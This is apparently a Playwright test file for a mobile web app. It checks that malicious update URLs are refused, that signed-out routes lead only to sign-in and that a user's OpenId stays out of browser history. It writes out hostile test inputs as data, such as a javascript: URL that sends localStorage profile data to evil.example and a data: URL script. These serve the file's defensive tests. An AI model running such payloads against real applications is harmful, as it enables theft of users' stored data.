import assert from 'node:assert/strict';
import { after, before, beforeEach, describe, test } from 'node:test';

import type { Page, Request } from 'playwright-core';

import { devPost, signIn, waitFor } from '../support/flows';
import { type Harness, startHarness } from '../support/harness';
import { nothingHappensWithin } from '../support/wait';

const TEL = '13800138000';
const OPEN_ID = 'demo-openid-1001-0001';
const EVIL = 'https://evil.example';

declare global {
  interface Window {
    __kivoRan?: number;
  }
}

/** Answers every request to the hostile host (so nothing waits on the network) and keeps the list. */
async function watchEvil(page: Page): Promise<Request[]> {
  const seen: Request[] = [];
  await page.context().route(`${EVIL}/**`, (route) => {
    seen.push(route.request());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<h1>evil</h1>' });
  });
  return seen;
}

async function requests(h: Harness, path: string): Promise<unknown[]> {
  return (await (await fetch(`${h.service.url}/__dev/requests?path=${path}`)).json()) as unknown[];
}

async function settingsPage(h: Harness, page: Page): Promise<void> {
  await signIn(h, page, TEL);
  await page.getByRole('tab', { name: '我的' }).click();
  await page.getByTestId('my-settings').click();
  await page.getByTestId('page-/setting').waitFor();
  await waitFor(async () => (await page.getByTestId('setting-version-text').innerText()) !== '');
}

/** Offers `url` as the newer release and presses "立即更新". */
async function updateTo(page: Page, h: Harness, url: string): Promise<void> {
  await devPost(h, 'appupdate', { Version: '9.9.9', Url: url });
  await page.getByTestId('setting-version').click();
  await page.getByTestId('upgrade-dialog').waitFor();
  await page.getByText('立即更新').click();
}

/** The sign-in page alone: no screen of an account under it, on it or in the address bar. */
async function onlySignIn(page: Page): Promise<void> {
  await page.getByTestId('page-login').waitFor();
  assert.equal(new URL(page.url()).pathname, '/login');
  assert.equal(await page.getByLabel('返回').count(), 0);
  for (const id of ['page-main', 'page-/setting', 'page-/myCard', 'page-/web']) {
    assert.equal(await page.getByTestId(id).count(), 0, id);
  }
}

describe('what arrives from outside the app', () => {
  let h: Harness;
  before(async () => {
    h = await startHarness();
  });
  after(() => h.close());
  beforeEach(() => devPost(h, 'reset', {}));

  test('an update offer with a javascript: or data: address runs nothing and the settings page stays', async () => {
    const page = await h.open('/');
    const evil = await watchEvil(page);
    const popups: string[] = [];
    page.context().on('page', (p) => popups.push(p.url()));
    await settingsPage(h, page);
    const addresses = [
      `javascript:window.__kivoRan=1;fetch('${EVIL}/steal?'+encodeURIComponent(localStorage.getItem('profile')))`,
      ' JavaScript:window.__kivoRan=2',
      `data:text/html,<script>opener.__kivoRan=3;fetch('${EVIL}/data')</script>`,
    ];
    for (const url of addresses) {
      await updateTo(page, h, url);
      await nothingHappensWithin(page, 300);
      assert.equal(await page.evaluate(() => window.__kivoRan), undefined, url);
      assert.deepEqual(
        evil.map((r) => r.url()),
        [],
      );
      assert.equal(new URL(page.url()).pathname, '/setting');
      await page.getByTestId('toast').filter({ hasText: '地址不安全，已拒绝打开' }).first().waitFor();
      await page.getByTestId('page-/setting').waitFor();
      await page.getByTestId('upgrade-dialog').waitFor({ state: 'detached' });
    }
    await h.shot(page, 'outside-update-refused');
    assert.deepEqual(popups, []);
    assert.deepEqual(h.errors(page), []);
  });

  test('an update offer with an https: address opens it in a new window; the app stays', async () => {
    const page = await h.open('/');
    await page.context().route('https://downloads.example/**', (route) =>
      // Served as text, so the new window shows it instead of downloading it.
      route.fulfill({ status: 200, contentType: 'text/plain', body: 'apk' }),
    );
    await settingsPage(h, page);
    const opened = page.context().waitForEvent('page');
    await updateTo(page, h, 'https://downloads.example/kivo-9.9.9.apk');
    const popup = await opened;
    await popup.waitForURL('https://downloads.example/kivo-9.9.9.apk');
    // The new window cannot reach back into the app.
    assert.equal(await popup.evaluate(() => window.opener), null);
    assert.equal(new URL(page.url()).pathname, '/setting');
    await page.getByTestId('page-/setting').waitFor();
    assert.deepEqual(h.errors(page), []);
  });

  test('/main, /setting, /myCard and /web opened signed out land on the sign-in page alone', async () => {
    const entry = `${h.service.url}/Login/Index?clientType=android&openId=${OPEN_ID}&EnterpriseId=1001`;
    for (const path of [
      '/main',
      '/setting',
      '/myCard',
      `/web?title=${encodeURIComponent('我的企业')}&url=${encodeURIComponent(entry)}`,
    ]) {
      const page = await h.open(path);
      await onlySignIn(page);
      if (path === '/main') await h.shot(page, 'outside-signed-out-main');
      assert.deepEqual(h.errors(page), [], path);
      await page.context().close();
    }
    assert.deepEqual(await requests(h, '/Login/Index'), []);
  });

  test("the sign-in page's privacy link still opens the privacy page signed out", async () => {
    const page = await h.open('/');
    await page.getByText('《隐私策略》').click();
    await page.getByTestId('page-/web').waitFor();
    await page.frameLocator('[data-testid="web-browser"]').getByText('我们收集的信息').waitFor();
  });

  test('after logout neither back nor forward leads into the previous screens', async () => {
    const page = await h.open('/');
    await settingsPage(h, page);
    await page.getByTestId('setting-logout').click();
    await page.getByTestId('alert-dialog').getByText('确认', { exact: true }).click();
    await onlySignIn(page);
    await page.goBack();
    await onlySignIn(page);
    await page.goForward();
    await onlySignIn(page);
    await page.goForward();
    await onlySignIn(page);
    await h.shot(page, 'outside-after-logout-back');
    assert.deepEqual(h.errors(page), []);
  });

  test('an outside /web link to another site loads nothing of it', async () => {
    const page = await h.open('/');
    const evil = await watchEvil(page);
    await signIn(h, page, TEL);
    await page.getByTestId('page-main').waitFor();
    await page.goto(
      `${h.service.url}/web?title=${encodeURIComponent('请重新登录')}&url=${encodeURIComponent(`${EVIL}/login`)}`,
    );
    await page.getByTestId('page-/web').waitFor();
    await nothingHappensWithin(page, 700);
    assert.deepEqual(
      evil.map((r) => r.url()),
      [],
    );
    assert.equal(await page.locator('[data-testid="web-browser"]').getAttribute('src'), 'about:blank');
    // Nor does its title speak under the app's name.
    assert.equal(await page.getByText('请重新登录').count(), 0);
    await h.shot(page, 'outside-web-foreign');
    assert.deepEqual(h.errors(page), []);
  });

  test("after opening 我的企业 no address in the browser's history holds the OpenId", async () => {
    const page = await h.open('/');
    const seen: string[] = [];
    page.on('framenavigated', (f) => {
      if (f === page.mainFrame()) seen.push(f.url());
    });
    const check = () => {
      seen.push(page.url());
      for (const url of seen) assert.ok(!url.includes(OPEN_ID), url);
    };
    await signIn(h, page, TEL);
    await page.getByTestId('page-main').waitFor();
    await page.getByRole('tab', { name: '我的' }).click();
    await page.getByText('我的企业').click();
    await page.getByTestId('page-/web').waitFor();
    // The enterprise application still receives the OpenId: it is kept out of the address bar only.
    await page.getByRole('heading', { name: 'Kivo 企业应用' }).waitFor();
    const frameQuery = await page
      .frameLocator('[data-testid="web-browser"]')
      .locator('#query-raw')
      .textContent();
    assert.match(frameQuery ?? '', new RegExp(`openId=${OPEN_ID}`));
    check();
    await page.getByTestId('web-close').click();
    await page.getByTestId('page-main').waitFor();
    check();
    await page.goForward();
    check();
    await page.goBack();
    check();
    const length = await page.evaluate(() => history.length);
    for (let i = 0; i < length; i++) {
      await page.goBack();
      check();
    }
    assert.ok(seen.some((u) => new URL(u).pathname === '/web'));
  });
});
